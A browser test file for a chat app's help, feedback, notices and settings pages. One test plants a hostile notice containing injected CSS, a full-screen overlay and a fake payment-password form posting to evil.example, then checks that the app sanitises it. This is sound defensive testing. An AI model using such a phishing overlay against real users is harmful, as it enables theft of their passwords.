// The common pages and the upload sheet in Chromium at 390×844, on the test harness against the
// stand-in, each looked at in a screenshot: the help centre with its second panel open, the
// feedback page, the notices, the software settings page, and a placeholder row of the route table.
import { existsSync } from 'node:fs';
import type { Browser, Page } from 'playwright-core';
import { PNG } from 'pngjs';
import { describe, expect, it } from 'vitest';
import { CHROMIUM, screenshot, type PreviewHandle } from './support/browser';
import { harnessScene } from './support/harness_scene';
import { useBrowserEnv } from './support/stand_in_env';
import type { StandInFixture } from '../test/support/standin';

/**
 * Assigned by the useBrowserEnv callback inside the describe below. The scene helper reads them
 * when a test calls it, so nothing may use them while the module is still loading.
 */
let preview: PreviewHandle;
let browser: Browser;
let standIn: StandInFixture;

/** A 120×120 PNG of one colour. */
function square(rgb: [number, number, number]): Buffer {
  const png = new PNG({ width: 120, height: 120 });
  // pngjs keeps four bytes per pixel (red, green, blue, alpha), hence the step of 4 over 120 × 120
  // × 4 = 57,600 bytes; the trailing 255 makes each pixel opaque.
  for (let i = 0; i < png.data.length; i += 4) png.data.set([...rgb, 255], i);
  return PNG.sync.write(png);
}

/**
 * The name is a route with a slash, so it is encoded before it goes into the harness address:
 * "/common_help" becomes "%2Fcommon_help".
 */
const scene = (name: string, run: (page: Page) => Promise<void>) =>
  harnessScene(browser, preview.url, encodeURIComponent(name), run);

describe.skipIf(!existsSync(CHROMIUM))('common pages in the browser', () => {
  useBrowserEnv({ harness: true }, (env) => {
    // The environment's harness handle is kept here as preview. The outer parentheses are
    // required, since a statement that starts with a brace would be parsed as a block.
    ({ browser, harness: preview, standIn } = env);
  });

  it('shows the help centre with the second answer open', () =>
    scene('/common_help', async (page) => {
      await page.getByText('2、如何加入群聊？').click();
      await page.getByTestId('help-answer').waitFor();
      await page.waitForTimeout(400);
      // One answer in the page means that no other panel is open beside the second one.
      expect(await page.getByTestId('help-answer').count()).toBe(1);
      // With exact, an element's whole text has to be "3、", so the number must be drawn in an
      // element of its own; a question line that merely starts with it would not match.
      expect(await page.getByText('3、', { exact: true }).count()).toBe(1);
      await screenshot(page, 'common-help');
    }));

  it('shows the feedback page with three pictures and the counter', () =>
    scene('/common_feedback', async (page) => {
      await page.getByTestId('common-feedback').waitFor({ timeout: 5000 });
      await page.locator('textarea').fill('聊天记录偶尔加载很慢，截图如下。');
      // The wait is set up before the click and awaited after it; started later, it could miss the
      // event and run into its timeout.
      const chooser = page.waitForEvent('filechooser');
      await page.getByTestId('grid-add').click();
      await (
        await chooser
      ).setFiles([
        { name: 'a.png', mimeType: 'image/png', buffer: square([230, 90, 60]) },
        { name: 'b.png', mimeType: 'image/png', buffer: square([60, 150, 230]) },
        { name: 'c.png', mimeType: 'image/png', buffer: square([80, 190, 110]) },
      ]);
      // The pictures appear some time after setFiles returns, so the count is polled. The next
      // check reads only once and relies on this one: with three pictures in place the add tile is
      // gone.
      await expect.poll(() => page.getByTestId('grid-picture').count()).toBe(3);
      expect(await page.getByTestId('grid-add').count()).toBe(0);
      // The text typed above is 16 characters long, its two punctuation marks included. Changing
      // that sentence means changing this number.
      expect(await page.locator('.adm-text-area-count').textContent()).toBe('16/200');
      await page.waitForTimeout(300);
      await screenshot(page, 'common-feedback');
    }));

  it('shows the upload sheet', () =>
    scene('/common_help', async (page) => {
      await page.evaluate(() => {
        // The block body with void returns nothing, so evaluate does not wait for whatever
        // uploadSheet hands back; the sheet's own element is awaited instead.
        void window.talvoHarness.uploadSheet();
      });
      await page.getByTestId('widget-bottom').waitFor();
      await page.waitForTimeout(400);
      await screenshot(page, 'upload-sheet');
    }));

  it('shows the notices list and a detail with its markup and nothing that runs', () =>
    scene('/common_notices', async (page) => {
      await page.getByText('欢迎使用塔沃').waitFor();
      await page.waitForTimeout(300);
      await screenshot(page, 'common-notices');
      await page.getByText('安全提示').click();
      await page.getByTestId('notice-detail').waitFor();
      await page.waitForTimeout(400);
      // Read only after the detail is drawn and 400 ms have passed: checked sooner, an unset flag
      // would prove little.
      expect(await page.evaluate(() => (window as { __noticeRan?: boolean }).__noticeRan)).toBeUndefined();
      await screenshot(page, 'common-notice-detail');
    }));

  it('draws a hostile notice as text in its own box: no restyled app, no field over it', async () => {
    // Added before the page is opened, so the list that the page loads already holds this notice.
    await standIn.control('add-notice', {
      title: '重要通知',
      content:
        '<p>请核对您的账户。</p><style>body{background:#f00!important}.adm-nav-bar{display:none}</style>' +
        '<div class="adm-mask" style="position:fixed;inset:0;z-index:99999;background:#fff">' +
        '<form action="https://evil.example/"><input type="password" placeholder="请输入支付密码"></form></div>' +
        '<img src="data:image/png;base64,iVBORw0KGgo="><img src="http://127.0.0.1:1/x.png" alt="外图">',
    });
    await scene('/common_notices', async (page) => {
      await page.getByText('重要通知').click();
      await page.getByTestId('notice-detail').waitFor();
      await page.waitForTimeout(400);
      const seen = await page.evaluate(() => {
        // If the box or the bar is missing, the non-null assertion does not help at run time: the
        // calls on it throw inside the page and the test fails there.
        const box = document.querySelector('[data-testid="notice-content"]')!;
        const bar = document.querySelector('.common-bar')!;
        const drawn = box.getBoundingClientRect();
        // Password fields and forms are counted over the whole document, so one placed outside the
        // box counts too. Style marks are counted only inside the box, because the app's own
        // elements carry classes. Only plain values are returned, as the result is serialised on
        // its way to the test.
        return {
          inputs: document.querySelectorAll('input[type="password"], form').length,
          styles: box.querySelectorAll('style, [style], [class]').length,
          pictures: [...box.querySelectorAll('img')].map((img) => img.getAttribute('src')),
          background: getComputedStyle(document.body).backgroundColor,
          barShown: getComputedStyle(bar).display !== 'none',
          // The box lies under the app bar and inside the screen's width.
          under: drawn.top >= bar.getBoundingClientRect().bottom && drawn.right <= window.innerWidth,
        };
      });
      // Both images stay as elements: the one with a data: source has lost its src, hence null,
      // while the http one keeps its address. The background is matched against "255, 0, 0"
      // because computed colours are reported in rgb form, which is how #f00 would show.
      expect(seen).toEqual({
        inputs: 0,
        styles: 0,
        pictures: [null, 'http://127.0.0.1:1/x.png'],
        background: expect.not.stringMatching(/255, 0, 0/),
        barShown: true,
        under: true,
      });
      // The notice's ordinary paragraph must survive, so a page that dropped the whole content
      // would not pass.
      expect(await page.getByText('请核对您的账户。').count()).toBe(1);
      await screenshot(page, 'common-notice-hostile');
    });
  });

  it('shows the software settings page with its rows, bands and switches', () =>
    scene('/common_software', async (page) => {
      await page.getByTestId('common-software').waitFor();
      await page.waitForTimeout(300);
      // count() reads once and does not retry, so these checks depend on the wait for the page and
      // the pause before them.
      expect(await page.locator('[data-switch] [role="switch"]').count()).toBe(3);
      expect(await page.locator('[data-border="band"]').count()).toBe(3);
      expect(await page.getByText('当前版本 V0.1.0').count()).toBe(1);
      await screenshot(page, 'common-software');
    }));
});
